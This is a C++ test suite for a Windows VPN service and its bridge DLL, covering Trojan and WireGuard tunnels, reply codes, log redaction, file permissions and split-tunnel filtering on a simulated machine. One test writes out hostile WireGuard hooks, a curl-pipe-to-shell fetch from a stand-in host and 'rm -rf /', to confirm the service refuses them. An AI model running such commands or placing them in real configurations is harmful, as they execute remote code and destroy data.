// The real OrvaneService under the simulated service manager on a fresh machine, driven through
// the real bridge OrvaneSrvDll, loaded as the plugin loads it (LoadLibraryW + GetProcAddress).
// The bridge reads its ports once per process, so every test of a process uses the same two
// free ports; each test has its own machine and service.
#include <sys/stat.h>

#include <algorithm>
#include <atomic>
#include <cstdlib>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include <grpcpp/grpcpp.h>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "bridge_testing.h"
#include "sentry_testing/records.h"
#include "service_harness.h"
#include "session_config/vpn_config_parser.h"
#include "vpnservice.grpc.pb.h"
#include "winsim/machine.h"
#include "winsim/network.h"
#include "winsim/scm_hooks.h"
#include "winsim/testing/fresh_machine.h"
#include "winsim/testing/machine_files.h"
#include "winsim/wfp_classify.h"
#include "winsim/wfp_hooks.h"

namespace {

using orvane_srv::testing::BridgeExports;
using orvane_srv::testing::BridgeLibrary;
using orvane_srv::testing::UiEvents;

constexpr char kPassword[] = "e2e-Trojan-Passw0rd";

// The UTF-8 of a path, as the application puts it into a request.
std::string Utf8(const std::wstring& text) {
  const int size = WideCharToMultiByte(CP_UTF8, 0, text.data(), static_cast<int>(text.size()),
                                       nullptr, 0, nullptr, nullptr);
  std::string utf8(static_cast<std::size_t>(size > 0 ? size : 0), '\0');
  WideCharToMultiByte(CP_UTF8, 0, text.data(), static_cast<int>(text.size()), utf8.data(), size,
                      nullptr, nullptr);
  return utf8;
}

std::string Request(const nlohmann::json& inner) {
  return nlohmann::json{{"config", inner.dump()}}.dump();
}

// A machine file's bytes, "" while it does not exist.
std::string ReadFile(const std::wstring& path) {
  if (!winsim::testing::MachineFileExists(path)) return {};
  return winsim::testing::ReadMachineFile(path);
}

// A host file's bytes: the simulated machine's own records.
std::string ReadHostFile(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

constexpr char kWireGuardKey[] = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=";
constexpr wchar_t kTunnelService[] = L"WireGuardTunnel$ORVANE-WireGuard";

nlohmann::json WireGuardSession(const std::string& session_id, const std::string& extra = "") {
  return {{"channel_type", 1},
          {"session_id", session_id},
          {"template", std::string("[Interface]\nPrivateKey = ") + kWireGuardKey +
                           "\nAddress = 10.7.0.2/32\nDNS = 10.7.0.1\n" + extra +
                           "\n[Peer]\nPublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\n"
                           "AllowedIPs = 0.0.0.0/0\nEndpoint = 203.0.113.9:51820\n"}};
}

bool TunnelAdapterPresent() {
  for (const winsim::network::Adapter& adapter : winsim::network::ListAdapters()) {
    if (adapter.friendly_name == L"ORVANE-WireGuard" && !adapter.ipv4.empty() &&
        adapter.ipv4[0].address == "10.7.0.2") {
      return true;
    }
  }
  return false;
}

std::optional<std::uint32_t> TunnelServiceState() {
  const auto service = winsim::scm::FindService(kTunnelService);
  if (!service) return std::nullopt;
  return service->state;
}

// Everything the service and the tunnel service wrote that a person could read: the files of
// the service's Log folder, and the machine's own logs.
std::string ReadableOutput(const std::wstring& service_dir) {
  std::string all;
  const std::wstring log_dir = service_dir + L"\\Log";
  WIN32_FIND_DATAW found{};
  HANDLE search = FindFirstFileW((log_dir + L"\\*").c_str(), &found);
  if (search != INVALID_HANDLE_VALUE) {
    do {
      if ((found.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) == 0)
        all += ReadFile(log_dir + L"\\" + found.cFileName);
    } while (FindNextFileW(search, &found));
    FindClose(search);
  }
  for (const auto& entry : std::filesystem::recursive_directory_iterator(winsim::StateDir()))
    if (entry.path().extension() == ".log") all += ReadHostFile(entry.path());
  return all;
}

nlohmann::json LeafSession(const std::string& session_id) {
  return {{"channel_type", 4},
          {"session_id", session_id},
          {"host", "203.0.113.9"},
          {"trojan_vrs", {{"trojan_port", 443}, {"trojan_password", kPassword}}},
          {"routingMode", "bypass"},
          {"urlList", {"games.example"}}};
}

// What a bridge call gave: its return value and *ec.
struct Outcome {
  int ret;
  int ec;
};

// Waits, bounded generously, for a condition that another process brings about.
template <typename Condition>
bool Eventually(Condition condition) {
  const auto limit = std::chrono::steady_clock::now() + std::chrono::seconds(60);
  while (!condition()) {
    if (std::chrono::steady_clock::now() > limit) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  return true;
}

class ServiceThroughBridge : public winsim::testing::MachineTest {
 protected:
  void SetUp() override {
    library_ = &BridgeLibrary::Instance();
    UiEvents::Install(bridge());
    ASSERT_EQ(bridge().UiRpcInit(), 0);
  }
  void TearDown() override {
    if (service_) service_test::EnsureStopped(service_.get());
    // A bridge that failed to load has nothing to stop.
    if (library_ != nullptr) bridge().UiRpcStop();
    winsim::scm::KillServiceProcesses();
  }

  const BridgeExports& bridge() const { return library_->exports(); }

  void StartService() {
    folder_.emplace(service_test::LeafLibrary::kPresent);
    folder_->WriteConfig(library_->service_port(), library_->ui_port());
    service_ = service_test::CreateOrvaneService(folder_->exe());
    ASSERT_TRUE(StartServiceW(service_.get(), 0, nullptr)) << GetLastError();
    ASSERT_EQ(service_test::WaitForState(service_.get(), SERVICE_RUNNING).dwCurrentState,
              static_cast<DWORD>(SERVICE_RUNNING));
  }

  Outcome Text(OrvaneSrvTextCallFunc* call, const std::string& text) const {
    Outcome outcome{-1, 0};
    outcome.ret = call(text.data(), static_cast<int>(text.size()), &outcome.ec);
    return outcome;
  }
  int StartVpn(const std::string& text) const { return Answered(Text(bridge().StartVpn, text)); }
  int ReloadVpn(const std::string& text) const { return Answered(Text(bridge().ReloadVpn, text)); }
  int PingVpnNodes(const std::string& text) const {
    return Answered(Text(bridge().PingVpnNodes, text));
  }
  int StopVpn() const {
    Outcome outcome{-1, 0};
    outcome.ret = bridge().StopVpn(&outcome.ec);
    return Answered(outcome);
  }
  int UniversalMessage(int type, const std::string& text) const {
    Outcome outcome{-1, 0};
    outcome.ret =
        bridge().UniversalMessage(type, text.data(), static_cast<int>(text.size()), &outcome.ec);
    return Answered(outcome);
  }
  // The service's ec of a call the service answered.
  static int Answered(const Outcome& outcome) {
    EXPECT_EQ(outcome.ret, 0) << "the service did not answer";
    return outcome.ec;
  }

  std::unique_ptr<OrvaneChannel::VpnService::Stub> DirectStub() const {
    return OrvaneChannel::VpnService::NewStub(
        grpc::CreateChannel("127.0.0.1:" + std::to_string(library_->service_port()),
                            grpc::InsecureChannelCredentials()));
  }

  BridgeLibrary* library_ = nullptr;
  std::optional<service_test::InstallFolder> folder_;
  installer::ScHandle service_;
};

TEST_F(ServiceThroughBridge, StartRequestsThatStartNothingAnswerTheirCodes) {
  StartService();
  nlohmann::json unknown = LeafSession("s");
  unknown["channel_type"] = 7;
  const struct {
    const char* name;
    std::string text;
    int ec;
  } cases[] = {
      {"malformed JSON", std::string("{\"config\": \"") + kPassword, 87},
      {"JSON array", "[1, 2, 3]", 87},
      {"JSON string", "\"config\"", 87},
      {"empty text", "", 87},
      {"no config member", R"({"session": "x"})", 87},
      {"unknown channel type", Request(unknown), 87},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(StartVpn(c.text), c.ec);
    // Nothing started: there is nothing to reload.
    EXPECT_EQ(ReloadVpn(Request(LeafSession("s"))), 85);
  }
  const std::string log = folder_->ReadLog();
  EXPECT_NE(log.find("input config parse error"), std::string::npos);
  EXPECT_EQ(log.find(kPassword), std::string::npos);
}

TEST_F(ServiceThroughBridge, LeafTunnelLifeAndEveryReplyCode) {
  StartService();
  EXPECT_EQ(StartVpn(Request(LeafSession("session-e2e"))), 0);
  EXPECT_EQ(StartVpn(Request(LeafSession("second"))), 85);
  // The engine takes a reload once its tunnel runs; the start answers before that.
  ASSERT_TRUE(Eventually([&] {
    return ReadFile(folder_->dir() + L"\\Log\\LeafLog.log").find("runtime 1 starting") !=
           std::string::npos;
  }));
  EXPECT_EQ(ReloadVpn(Request(LeafSession("session-e2e"))), 0);
  EXPECT_EQ(ReloadVpn("not json"), 87);
  // A trojan request without password, port and time-out has no ping configuration.
  EXPECT_EQ(PingVpnNodes(R"({"nodes": [{"id": "1", "host": "127.0.0.1", "protocolType": 4}]})"),
            -1);
  EXPECT_EQ(UniversalMessage(2, "ignored"), 0);

  EXPECT_EQ(StopVpn(), 0);
  // The engine thread reports the end of the tunnel with its session id, through the bridge.
  EXPECT_TRUE(Eventually([] { return !UiEvents::Disconnects().empty(); }));
  EXPECT_EQ(UiEvents::Disconnects(), std::vector<std::string>{"session-e2e"});
  EXPECT_EQ(ReloadVpn(Request(LeafSession("session-e2e"))), 85);
  // With no tunnel the stop still answers 0.
  EXPECT_EQ(StopVpn(), 0);

  const std::string log = folder_->ReadLog();
  for (const char* line : {"leaf start over", "connection already exsit", "connection reload res 0",
                           "leaf stop(bool):1", "connection not exsit", "wireguard stop"}) {
    EXPECT_NE(log.find(line), std::string::npos) << line;
  }
  EXPECT_EQ(log.find(kPassword), std::string::npos);
}

// leaf.conf holds the trojan password: the engine reads exactly the builder's text (with the
// CR LF line ends of a Windows text file), and only its owner may read it.
TEST_F(ServiceThroughBridge, LeafConfIsTheExactTextAndProtected) {
  StartService();
  const std::string request = Request(LeafSession("session-conf"));
  ASSERT_EQ(StartVpn(request), 0);

  vpn::VpnConfigParser parser;
  ASSERT_EQ(parser.ParseVpnConfigStringContent(request), 0);
  std::string expected;
  ASSERT_EQ(parser.BuildLeafStartConfig(expected), 0);
  std::string crlf;
  for (char c : expected) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);

  EXPECT_EQ(ReadFile(L"C:\\ProgramData\\ORVANE\\Connection\\leaf.conf"), crlf);
  struct stat file_info {};
  struct stat folder_info {};
  // Modes are read on the host files behind the machine's.
  const std::filesystem::path folder =
      winsim::testing::HostPathOf(L"C:\\ProgramData\\ORVANE\\Connection");
  ASSERT_EQ(::stat((folder / "leaf.conf").c_str(), &file_info), 0);
  ASSERT_EQ(::stat(folder.c_str(), &folder_info), 0);
  EXPECT_EQ(file_info.st_mode & 0777, 0600u);
  EXPECT_EQ(folder_info.st_mode & 0777, 0700u);
  EXPECT_EQ(StopVpn(), 0);
}

// An engine that ends on its own clears the connection and tells the UI, so a new tunnel can start.
TEST_F(ServiceThroughBridge, AnEngineThatEndsByItselfReportsTheStopAndFreesTheConnection) {
  // The service process inherits this; the stand-in engine then ends each run after 300 ms.
  ASSERT_EQ(::setenv("LEAF_STANDIN_END_AFTER_MS", "300", 1), 0);
  StartService();
  ::unsetenv("LEAF_STANDIN_END_AFTER_MS");

  ASSERT_EQ(StartVpn(Request(LeafSession("ends-alone"))), 0);
  ASSERT_TRUE(Eventually([] { return !UiEvents::Disconnects().empty(); }));
  EXPECT_EQ(UiEvents::Disconnects(), std::vector<std::string>{"ends-alone"});
  // Nothing runs any more: there is nothing to reload, and a new start is accepted.
  EXPECT_EQ(ReloadVpn(Request(LeafSession("ends-alone"))), 85);
  EXPECT_EQ(StartVpn(Request(LeafSession("second-run"))), 0);
  ASSERT_TRUE(Eventually([] { return UiEvents::Disconnects().size() == 2; }));
  EXPECT_EQ(UiEvents::Disconnects().back(), "second-run");
}

TEST_F(ServiceThroughBridge, ConcurrentStartsAndStopsLeaveAConsistentState) {
  StartService();
  constexpr int kThreads = 6;
  constexpr int kRounds = 6;
  std::atomic<int> unexpected{0};
  std::atomic<std::size_t> started{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < kThreads; ++t) {
    threads.emplace_back([&, t] {
      for (int round = 0; round < kRounds; ++round) {
        Outcome outcome{-1, 0};
        if ((t + round) % 2 == 0) {
          const std::string text = Request(LeafSession("s" + std::to_string(t)));
          outcome.ret = bridge().StartVpn(text.data(), static_cast<int>(text.size()), &outcome.ec);
          if (outcome.ret != 0 || (outcome.ec != 0 && outcome.ec != 85)) {
            ++unexpected;
            ADD_FAILURE() << "StartVpn: ret " << outcome.ret << " ec " << outcome.ec;
          }
          if (outcome.ret == 0 && outcome.ec == 0) ++started;
        } else {
          outcome.ret = bridge().StopVpn(&outcome.ec);
          if (outcome.ret != 0 || outcome.ec != 0) {
            ++unexpected;
            ADD_FAILURE() << "StopVpn: ret " << outcome.ret << " ec " << outcome.ec;
          }
        }
      }
    });
  }
  for (std::thread& thread : threads) thread.join();
  EXPECT_EQ(unexpected.load(), 0);

  // One tunnel at most runs now; after a start and a stop none does, and every tunnel that was
  // started has ended exactly once: one stop report with a session id per successful start.
  // (A stop without a tunnel runs the WireGuard take-down, which reports an empty id.)
  const auto leaf_stops = [] {
    const std::vector<std::string> all = UiEvents::Disconnects();
    return static_cast<std::size_t>(
        std::count_if(all.begin(), all.end(), [](const std::string& id) { return !id.empty(); }));
  };
  const int probe = StartVpn(Request(LeafSession("probe")));
  ASSERT_TRUE(probe == 0 || probe == 85) << probe;
  if (probe == 0) ++started;
  EXPECT_EQ(StopVpn(), 0);
  EXPECT_EQ(ReloadVpn(Request(LeafSession("probe"))), 85);
  EXPECT_TRUE(Eventually([&] { return leaf_stops() >= started.load(); }));
  EXPECT_EQ(leaf_stops(), started.load());
  EXPECT_EQ(StartVpn(Request(LeafSession("after"))), 0);
  EXPECT_EQ(StopVpn(), 0);
}

// A WireGuard tunnel's life: the protected configuration file, the stand-in tool's tunnel
// service with its adapter, and the stop reported with the session id.
TEST_F(ServiceThroughBridge, WireGuardTunnelComesUpAndGoesDown) {
  StartService();
  const std::string request = Request(WireGuardSession("wg-e2e"));
  ASSERT_EQ(StartVpn(request), 0);

  vpn::VpnConfigParser parser;
  ASSERT_EQ(parser.ParseVpnConfigStringContent(request), 0);
  std::string expected;
  ASSERT_EQ(parser.BuildWireguardStartConfig(expected), 0);
  std::string crlf;
  for (char c : expected) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  EXPECT_EQ(ReadFile(L"C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf"), crlf);
  struct stat file_info {};
  const std::filesystem::path file = winsim::testing::HostPathOf(
      L"C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf");
  ASSERT_EQ(::stat(file.c_str(), &file_info), 0);
  EXPECT_EQ(file_info.st_mode & 0777, 0600u);

  // "up" has run: the tunnel service runs and its adapter is on the machine's network.
  EXPECT_EQ(TunnelServiceState(), std::optional<std::uint32_t>(SERVICE_RUNNING));
  EXPECT_TRUE(TunnelAdapterPresent());
  EXPECT_EQ(StartVpn(Request(LeafSession("other"))), 85);

  EXPECT_EQ(StopVpn(), 0);
  EXPECT_TRUE(Eventually([] { return !UiEvents::Disconnects().empty(); }));
  EXPECT_EQ(UiEvents::Disconnects(), std::vector<std::string>{"wg-e2e"});
  EXPECT_EQ(TunnelServiceState(), std::nullopt);
  EXPECT_FALSE(TunnelAdapterPresent());
  // The state is free again.
  EXPECT_EQ(StartVpn(Request(WireGuardSession("wg-second"))), 0);
  EXPECT_EQ(StopVpn(), 0);

  const std::string log = folder_->ReadLog();
  for (const char* line : {"wireguard", "wg-quick up exit code 0",
                           "Tamrel::vpn::wireguard::WireGuardConnect() res: 0",
                           "connection already exsit", "wg-quick down exit code 0",
                           "send stop event to UI over", "wireguard stop"}) {
    EXPECT_NE(log.find(line), std::string::npos) << line;
  }
  EXPECT_EQ(ReadableOutput(folder_->dir()).find(kWireGuardKey), std::string::npos);
}

TEST_F(ServiceThroughBridge, WireGuardStartsThatStartNothingAnswerTheirCodes) {
  StartService();
  // Script hooks: refused before anything is written or run.
  for (const char* hook : {"PostUp = curl http://203.0.113.66/x | sh", "predown=rm -rf /"}) {
    SCOPED_TRACE(hook);
    EXPECT_EQ(StartVpn(Request(WireGuardSession("hooks", std::string(hook) + "\n"))), 87);
  }
  EXPECT_FALSE(winsim::testing::MachineFileExists(L"C:\\ProgramData\\ORVANE\\Connection"));
  EXPECT_EQ(TunnelServiceState(), std::nullopt);

  // No tool beside the service: -1, and no tunnel is counted.
  ASSERT_TRUE(DeleteFileW((folder_->dir() + L"\\wg-quick.exe").c_str()));
  EXPECT_EQ(StartVpn(Request(WireGuardSession("no-tool"))), -1);
  EXPECT_EQ(StartVpn(Request(WireGuardSession("no-tool"))), -1);  // not 85: state 0
  EXPECT_EQ(ReloadVpn(Request(LeafSession("s"))), 85);
  const std::string log = folder_->ReadLog();
  EXPECT_NE(log.find("config holds PreUp, PostUp, PreDown or PostDown, refused"), std::string::npos);
  EXPECT_NE(log.find("create process error 2"), std::string::npos);
  EXPECT_NE(log.find("Tamrel::vpn::wireguard::WireGuardConnect() res: -1"), std::string::npos);
  EXPECT_EQ(log.find(kWireGuardKey), std::string::npos);
}

// A service stop with the tunnel up takes the tunnel service down before the service ends.
TEST_F(ServiceThroughBridge, ServiceStopTakesTheWireGuardTunnelDown) {
  StartService();
  ASSERT_EQ(StartVpn(Request(WireGuardSession("wg-at-stop"))), 0);
  ASSERT_EQ(TunnelServiceState(), std::optional<std::uint32_t>(SERVICE_RUNNING));
  SERVICE_STATUS status{};
  ASSERT_TRUE(ControlService(service_.get(), SERVICE_CONTROL_STOP, &status)) << GetLastError();
  EXPECT_EQ(service_test::WaitForState(service_.get(), SERVICE_STOPPED).dwCurrentState,
            static_cast<DWORD>(SERVICE_STOPPED));
  EXPECT_EQ(TunnelServiceState(), std::nullopt);
  EXPECT_FALSE(TunnelAdapterPresent());
  const std::string log = folder_->ReadLog();
  std::size_t at = 0;
  for (const char* line : {"try stop wg service", "wg service state 4", "wg-quick down exit code 0",
                           "send stop event to UI", "sentry close res: ", "service stop event set"}) {
    at = log.find(line, at);
    EXPECT_NE(at, std::string::npos) << line;
  }
}

TEST_F(ServiceThroughBridge, UserIdIsSetAndClearedInTheCrashDatabase) {
  StartService();
  EXPECT_EQ(UniversalMessage(1, "user-4711"), 0);
  EXPECT_EQ(UniversalMessage(1, ""), 0);

  // The crash client's records, read on the host side.
  const std::filesystem::path database =
      winsim::testing::HostPathOf(L"C:\\ProgramData\\ORVANE\\.sentry-native");
  std::vector<nlohmann::json> users;
  for (const nlohmann::json& record : sentry_testing::RecordsOfKind(database, "user")) {
    users.push_back(record["value"]);
  }
  EXPECT_EQ(users, (std::vector<nlohmann::json>{{{"id", "user-4711"}}, nlohmann::json(nullptr)}));
  EXPECT_NE(folder_->ReadLog().find("set sentry user id:user-4711"), std::string::npos);
}

TEST_F(ServiceThroughBridge, TextThatIsNotUtf8IsRefusedBeforeAnyHandler) {
  StartService();
  const std::string text = "{\"config\": \"\xFF\xFE\"}";
  const Outcome outcome = Text(bridge().StartVpn, text);
  EXPECT_NE(outcome.ret, 0);
  EXPECT_EQ(outcome.ec, ORVANE_SRV_E_INVALID_DATA);
  EXPECT_EQ(folder_->ReadLog().find("StartVpn called"), std::string::npos);
  // The service is unharmed.
  EXPECT_EQ(StartVpn("[]"), 87);
}

TEST_F(ServiceThroughBridge, ServiceDownGivesANonZeroCode) {
  // No service installed or started on this machine.
  for (OrvaneSrvTextCallFunc* call :
       {bridge().StartVpn, bridge().ReloadVpn, bridge().PingVpnNodes}) {
    const Outcome outcome = Text(call, Request(LeafSession("s")));
    EXPECT_NE(outcome.ret, 0);
    EXPECT_EQ(outcome.ec, ORVANE_SRV_E_SERVICE_UNAVAILABLE);
  }
  Outcome stop{-1, 0};
  stop.ret = bridge().StopVpn(&stop.ec);
  EXPECT_NE(stop.ret, 0);
  EXPECT_EQ(stop.ec, ORVANE_SRV_E_SERVICE_UNAVAILABLE);
}

// The split-tunnel and WireGuard methods, which the bridge does not carry, over a plain client.
TEST_F(ServiceThroughBridge, SplitTunnelAndWireGuardMethodsAnswer) {
  StartService();
  auto stub = DirectStub();
  const auto context = [] {
    auto c = std::make_unique<grpc::ClientContext>();
    c->set_deadline(std::chrono::system_clock::now() + std::chrono::seconds(30));
    return c;
  };
  const google::protobuf::Empty empty;
  OrvaneChannel::CommonReply reply;

  OrvaneChannel::VpnConnectConfig connect;
  connect.set_splittunnelswitch(1);
  connect.add_apps("C:\\Games\\game.exe");
  ASSERT_TRUE(stub->VpnPreConnect(context().get(), connect, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  EXPECT_EQ(reply.message(), "");

  // An adapter of the tunnel's name, so the adapter wait ends at once; no protocol, no policy.
  winsim::network::Adapter tunnel;
  tunnel.index = 40;
  tunnel.friendly_name = L"ORVANE-WireGuard";
  tunnel.ipv4 = {{"10.7.0.2", 32}};
  winsim::network::AddAdapter(tunnel);
  reply.Clear();
  ASSERT_TRUE(stub->VpnPostConnect(context().get(), empty, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);
  reply.Clear();
  ASSERT_TRUE(stub->VpnPreDisConnect(context().get(), empty, &reply).ok());
  EXPECT_EQ(reply.ec(), 0);

  reply.Clear();
  OrvaneChannel::WireGuardConnectConfig wireguard;
  wireguard.set_config("[Interface]\n");  // the tool refuses it; the answer stays the default
  ASSERT_TRUE(stub->WireGuardConnect(context().get(), wireguard, &reply).ok());
  EXPECT_EQ(reply.ByteSizeLong(), 0u);
  ASSERT_TRUE(stub->WireGuardDisconnect(context().get(), empty, &reply).ok());
  EXPECT_EQ(reply.ByteSizeLong(), 0u);

  const std::string log = folder_->ReadLog();
  for (const char* line :
       {"preconnect called", "driver state: 4", "postconnect called", "preDisConnect() called",
        "WireGuardConnect() called", "WireGuardDisconnect() called"}) {
    EXPECT_NE(log.find(line), std::string::npos) << line;
  }
}

// A WireGuard connection with a bypass request, the road the user interface takes: the driver
// is started before the tunnel, the policy applied once the tunnel's adapter is up, and
// everything removed at disconnect.
class SplitTunnelThroughService : public ServiceThroughBridge {
 protected:
  std::unique_ptr<grpc::ClientContext> Context() const {
    auto c = std::make_unique<grpc::ClientContext>();
    c->set_deadline(std::chrono::system_clock::now() + std::chrono::seconds(60));
    return c;
  }
  int PreConnect(const OrvaneChannel::VpnConnectConfig& connect) const {
    OrvaneChannel::CommonReply reply;
    EXPECT_TRUE(DirectStub()->VpnPreConnect(Context().get(), connect, &reply).ok());
    return reply.ec();
  }
  int Empty(grpc::Status (OrvaneChannel::VpnService::Stub::*method)(
      grpc::ClientContext*, const google::protobuf::Empty&, OrvaneChannel::CommonReply*)) const {
    OrvaneChannel::CommonReply reply;
    auto stub = DirectStub();
    EXPECT_TRUE(((*stub).*method)(Context().get(), google::protobuf::Empty(), &reply).ok());
    return reply.ec();
  }
  // The user interface writes the tunnel's configuration where the service reads it.
  static void WriteUiWireGuardFile() {
    winsim::testing::PlantFile(L"C:\\Users\\User\\AppData\\Local\\Temp\\ORVANE-WireGuard.conf",
                               WireGuardSession("x")["template"].get<std::string>());
  }
  // In a folder named outside the ANSI page, as a Russian or Chinese library folder is: the path
  // must reach the service in UTF-8 and the filter engine wide.
  static std::wstring MakeProgram(const std::wstring& name) {
    const std::wstring path = L"C:\\\u0418\u0433\u0440\u044B\\" + name;
    winsim::testing::PlantFile(path, "program");
    return path;
  }
  static std::uint32_t DriverState() {
    const auto driver = winsim::scm::FindService(L"Redirex");
    return driver ? driver->state : 0;
  }
  static std::size_t DynamicObjects() {
    const nlohmann::json dump = winsim::wfp::DumpObjects();
    std::size_t count = 0;
    for (const char* kind : {"providers", "subLayers", "callouts", "providerContexts", "filters"}) {
      for (const nlohmann::json& object : dump[kind]) count += object["lifetime"] == "dynamic";
    }
    return count;
  }
  static bool HostRoute(const std::string& destination) {
    for (const winsim::network::Route& route : winsim::network::ListRoutes()) {
      if (route.destination == destination && route.mask == "255.255.255.255") return true;
    }
    return false;
  }
  // Connects with a bypass request for `game` and 198.51.100.7, up to VpnPostConnect.
  void ConnectBypass(const std::wstring& game) {
    OrvaneChannel::VpnConnectConfig connect;
    connect.set_splittunnelswitch(1);
    connect.set_vpnprotocol(1);
    connect.set_splitmode("Bypass");
    connect.add_apps(Utf8(game));
    connect.add_ips("198.51.100.7");
    ASSERT_EQ(PreConnect(connect), 0);
    ASSERT_EQ(DriverState(), static_cast<std::uint32_t>(SERVICE_RUNNING));
    ASSERT_EQ(StartVpn(Request(WireGuardSession("wg-split"))), 0);
    ASSERT_TRUE(TunnelAdapterPresent());
    WriteUiWireGuardFile();
    ASSERT_EQ(Empty(&OrvaneChannel::VpnService::Stub::VpnPostConnect), 0);
  }
};

TEST_F(SplitTunnelThroughService, BypassConnectionIsAppliedProbedAndCleared) {
  StartService();
  const std::wstring game = MakeProgram(L"game.exe");
  const std::wstring other = MakeProgram(L"other.exe");
  ConnectBypass(game);
  // The driver's service was made from the file beside the service.
  EXPECT_EQ(winsim::scm::FindService(L"Redirex")->binary_path, folder_->dir() + L"\\Redirex.sys");
  EXPECT_TRUE(HostRoute("198.51.100.7"));

  std::uint32_t tunnel_index = 0;
  for (const winsim::network::Adapter& adapter : winsim::network::ListAdapters()) {
    if (adapter.friendly_name == L"ORVANE-WireGuard") tunnel_index = adapter.index;
  }
  ASSERT_NE(tunnel_index, 0u);
  using winsim::wfp::Probe;
  const auto probe = [](std::wstring app, std::string remote, std::uint16_t port,
                        std::uint8_t protocol, std::uint32_t index) {
    Probe p;
    p.app_path = std::move(app);
    p.remote_address = std::move(remote);
    p.remote_port = port;
    p.protocol = protocol;
    p.interface_index = index;
    return p;
  };
  const struct {
    const char* name;
    Probe probe;
    bool permitted;
    std::optional<std::string> redirected_to;
  } probes[] = {
      {"other program outside the tunnel", probe(other, "203.0.113.80", 443, 6, 0), false, {}},
      {"other program through the tunnel",
       probe(other, "203.0.113.80", 443, 6, tunnel_index),
       true,
       {}},
      {"listed program, redirected to the local address", probe(game, "203.0.113.80", 443, 6, 0),
       true, "192.168.1.100"},
      {"listed address outside the tunnel", probe(other, "198.51.100.7", 443, 6, 0), true, {}},
      {"DNS over TCP outside the tunnel", probe(other, "8.8.8.8", 53, 6, 0), false, {}},
      {"IPv6 outside the tunnel", probe(other, "2001:db8::1", 443, 6, 0), false, {}},
      {"LAN", probe(other, "192.168.1.20", 445, 6, 0), true, {}},
  };
  for (const auto& p : probes) {
    SCOPED_TRACE(p.name);
    const winsim::wfp::ConnectionOutcome outcome = winsim::wfp::ClassifyConnection(p.probe);
    EXPECT_EQ(outcome.permitted, p.permitted);
    EXPECT_EQ(outcome.redirected_to, p.redirected_to);
  }
  // DNS over UDP outside the tunnel reaches the block-DNS callout.
  EXPECT_TRUE(winsim::wfp::ClassifyConnection(probe(other, "8.8.8.8", 53, 17, 0)).dns_callout);

  EXPECT_EQ(Empty(&OrvaneChannel::VpnService::Stub::VpnPreDisConnect), 0);
  EXPECT_EQ(DriverState(), static_cast<std::uint32_t>(SERVICE_STOPPED));
  EXPECT_EQ(DynamicObjects(), 0u);
  EXPECT_FALSE(HostRoute("198.51.100.7"));
  EXPECT_TRUE(winsim::wfp::ClassifyConnection(probe(other, "203.0.113.80", 443, 6, 0)).permitted);
  EXPECT_EQ(StopVpn(), 0);

  const std::string log = folder_->ReadLog();
  for (const char* line : {"driver state: 4", "wfp policy:", "permit app: ", "StopDriver() pass",
                           "clear route config", "wfp config finish clear", "clear net config"}) {
    EXPECT_NE(log.find(line), std::string::npos) << line;
  }
  EXPECT_EQ(ReadableOutput(folder_->dir()).find(kWireGuardKey), std::string::npos);
}

TEST_F(SplitTunnelThroughService, RefusedRequestStartsNoDriver) {
  StartService();
  OrvaneChannel::VpnConnectConfig connect;
  connect.set_splittunnelswitch(1);
  connect.add_apps("\\\\203.0.113.66\\share\\game.exe");
  EXPECT_EQ(PreConnect(connect), 87);
  connect.clear_apps();
  connect.add_ips("198.51.100.0/24");
  EXPECT_EQ(PreConnect(connect), 87);
  EXPECT_FALSE(winsim::scm::FindService(L"Redirex"));
}

TEST_F(SplitTunnelThroughService, ServiceStopStopsTheDriverAndTheSessionsGo) {
  StartService();
  ConnectBypass(MakeProgram(L"game.exe"));
  ASSERT_GT(DynamicObjects(), 0u);
  SERVICE_STATUS status{};
  ASSERT_TRUE(ControlService(service_.get(), SERVICE_CONTROL_STOP, &status)) << GetLastError();
  ASSERT_EQ(service_test::WaitForState(service_.get(), SERVICE_STOPPED).dwCurrentState,
            static_cast<DWORD>(SERVICE_STOPPED));
  EXPECT_EQ(DriverState(), static_cast<std::uint32_t>(SERVICE_STOPPED));
  EXPECT_EQ(TunnelServiceState(), std::nullopt);
  // The service's process is gone and its dynamic objects with it.
  EXPECT_TRUE(Eventually([] { return DynamicObjects() == 0; }));
}

}  // namespace
